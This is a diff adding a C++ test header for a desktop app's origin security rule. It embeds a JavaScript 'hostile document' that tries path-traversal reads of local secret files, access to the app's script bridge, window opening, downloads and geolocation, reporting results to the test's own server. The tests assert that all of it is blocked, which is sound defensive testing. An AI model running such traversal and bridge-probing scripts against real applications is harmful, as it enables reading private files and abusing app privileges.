@@ -1,0 +1,107 @@
+// A hostile document for the tests of the origin rule: a page of another origin (or a local
+// file from outside the app's files) that tries everything the app's own pages may do, and
+// tells what it could by reports to its own server (see SiteServer.h).
+#pragma once
+
+#include <gtest/gtest.h>
+
+#include <QByteArray>
+#include <QString>
+
+#include "browser/SiteServer.h"
+#include "support/EventLoopWait.h"
+#include "support/QtPrinters.h"
+
+namespace Lumetra::Tests {
+
+// What a hostile document tries, each result reported to its own server. `top` is the app's
+// page for a frame and the document itself at the top.
+const char HostileScript[] = R"JS(
+(function () {
+  var site = "%1", secret = "%2", tag = "%4", pending = 0;
+  function report(what, result) {
+    new Image().src = site + "/report?" + encodeURIComponent(tag + "." + what) + "=" +
+                      encodeURIComponent(result);
+  }
+  function read(what, address) {
+    pending++;
+    var done = function (result) { report(what, result); pending--; };
+    var x = new XMLHttpRequest();
+    try { x.open("GET", address); } catch (e) { done("blocked"); return; }
+    x.onload = function () {
+      done(x.status == 200 && x.responseText.indexOf("SECRET") >= 0 ? "read" : "blocked");
+    };
+    x.onerror = function () { done("blocked"); };
+    x.send();
+  }
+  function download(what, address) {
+    var a = document.createElement("a");
+    a.href = address; a.download = what + ".bin";
+    document.body.appendChild(a); a.click();
+  }
+  // The app page's script and contents.
+  try { report("page", String(top.appSecret)); } catch (e) { report("page", "blocked"); }
+  // The bridge: asked directly, and through the page's messaging.
+  try {
+    top.kvo.hello().then(function (v) { report("bridge", "answered " + v); });
+    top.kvo.app.close();
+    report("asked", "yes");
+  } catch (e) { report("bridge", "blocked"); }
+  // Local files, in every spelling.
+  read("archive", "kvo-app://app/secret.txt");
+  read("file", "file://" + secret);
+  read("absolute", "kvo-app://app" + secret);
+  read("local", "kvo-app://local" + secret);
+  read("climbing", "kvo-app://app/..%2f..%2f..%2f..%2f..%2f..%2f..%2f..%2f..%2f.." + secret);
+  read("dots", "kvo-app://app/%2e%2e/%2e%2e/%2e%2e/%2e%2e/%2e%2e/%2e%2e/%2e%2e/%2e%2e" + secret);
+  // The app's windows.
+  window.open("kvo-app://app/index.html");
+  window.open("file:///index.html");
+  window.open("file://" + secret);
+  // The download folder.
+  download("own", "%3");
+  download("data", "data:application/octet-stream,hostile");
+  download("blob", URL.createObjectURL(new Blob(["hostile"])));
+  // A permission.
+  pending++;
+  navigator.geolocation.getCurrentPosition(
+      function () { report("geolocation", "granted"); pending--; },
+      function (e) { report("geolocation", e.code == 1 ? "denied" : "granted"); pending--; });
+  (function finish() {
+    if (pending > 0) { setTimeout(finish, 100); return; }
+    setTimeout(function () {
+      report("done", "yes");
+      if (window !== top) top.postMessage("hostile frame done", "*");
+    }, 2000);
+  })();
+})();
+)JS";
+
+// A page that runs HostileScript: it reports to `Site` with the reports' names prefixed by
+// `Tag`, tries to read the local file `Secret` (an absolute path whose content holds "SECRET")
+// and downloads `OwnFile`, an address of its own origin.
+inline QByteArray HostilePage(const QString& Site, const QString& Secret, const QString& OwnFile,
+                              const QString& Tag) {
+  return ("<!DOCTYPE html><html><head><title>Hostile</title></head><body><script>" +
+          QString::fromLatin1(HostileScript).arg(Site, Secret, OwnFile, Tag) +
+          "</script></body></html>")
+      .toUtf8();
+}
+
+// Waits for the last report of the hostile document `Tag` and checks that it reached nothing:
+// no local file, no permission, nothing of the app's page, no bridge answer.
+inline void ExpectHostileReachedNothing(const TSiteServer& Site, const QString& Tag) {
+  const auto report = [&](const char* What) {
+    return Site.Report(Tag + QLatin1Char('.') + QLatin1String(What));
+  };
+  ASSERT_TRUE(WaitUntil([&] { return !report("done").isEmpty(); }, 90000))
+      << Site.Reports().join(QLatin1Char(' ')).toStdString();
+  SCOPED_TRACE(Site.Reports().join(QLatin1Char(' ')).toStdString());
+  for (const char* what : {"archive", "file", "absolute", "local", "climbing", "dots"})
+    EXPECT_EQ(report(what), QStringLiteral("blocked")) << what;
+  EXPECT_EQ(report("geolocation"), QStringLiteral("denied"));
+  EXPECT_FALSE(report("page").contains(QLatin1String("SECRET")));
+  EXPECT_FALSE(report("bridge").startsWith(QLatin1String("answered")));
+}
+
+}  // namespace Lumetra::Tests
